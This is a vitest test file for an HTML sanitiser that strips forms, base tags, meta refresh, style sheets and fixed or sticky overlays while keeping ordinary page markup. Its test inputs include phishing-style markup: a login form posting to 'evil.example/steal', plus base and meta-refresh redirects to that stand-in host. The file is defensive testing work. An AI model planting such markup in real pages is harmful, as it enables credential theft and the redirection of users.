import { describe, expect, it } from "vitest";
import { setRichContent } from "./rich-content";

function sanitised(html: string): HTMLElement {
  const host = document.createElement("div");
  setRichContent(host, html);
  return host;
}

describe("rich content", () => {
  it.each([
    ["a form with its controls", '<form action="https://evil.example/steal" method="post"><fieldset><label>E-mail <input name="user"></label><select><option>a</option></select><textarea></textarea><button formaction="https://evil.example">Sign in</button></fieldset></form>', "form, input, select, option, textarea, button, fieldset"],
    ["a base address", '<base href="https://evil.example/"><a href="x">x</a>', "base"],
    ["a meta instruction", '<meta http-equiv="refresh" content="0;url=https://evil.example">', "meta"],
    ["a style sheet", "<style>#main { display: none }</style><svg><style>*{}</style></svg>", "style"],
  ])("removes %s", (_name, html, removed) => {
    expect(sanitised(html).querySelectorAll(removed)).toHaveLength(0);
  });

  it("keeps a picture's width and height, which hold its space before it loads", () => {
    const picture = sanitised('<img src="images/a.png" width="1200" height="300" alt="Hall">').querySelector("img");
    expect([picture?.getAttribute("width"), picture?.getAttribute("height")]).toEqual(["1200", "300"]);
  });

  it("keeps the words of a removed form", () => {
    expect(sanitised("<form><label>Session expired</label><input></form>").textContent).toBe("Session expired");
  });

  it.each([
    ['<div style="position:fixed;inset:0;color:red">x</div>', "inset: 0px; color: red;"],
    ['<div style="position: sticky; top: 0">x</div>', "top: 0px;"],
    ['<div style="POSITION:FIXED">x</div>', null],
    ['<div style="position:relative;color:red">x</div>', "position:relative;color:red"],
  ])("drops fixed and sticky positioning only, from %s", (html, style) => {
    expect((sanitised(html).firstElementChild as HTMLElement).getAttribute("style")).toBe(style);
  });

  it("drops the classes that position fixed or sticky, and keeps the others", () => {
    const host = sanitised('<div class="modal-backdrop show"></div><nav class="navbar fixed-top"></nav><p class="sticky-md-top lead position-fixed"></p>');
    expect([...host.children].map((child) => child.className)).toEqual(["show", "navbar", "lead"]);
  });

  it("keeps what pages use: headings, links, pictures, tables and image maps", () => {
    const host = sanitised(
      '<h3>Hi</h3><a href="https://www.talvane.example" target="_blank">web</a><img src="images/a.png" usemap="#m"><map name="m"><area href="https://www.talvane.example"></map><table><tr><td>1</td></tr></table>',
    );
    expect(host.querySelectorAll("h3, a[href][target], img[usemap], area[href], td")).toHaveLength(5);
  });
});
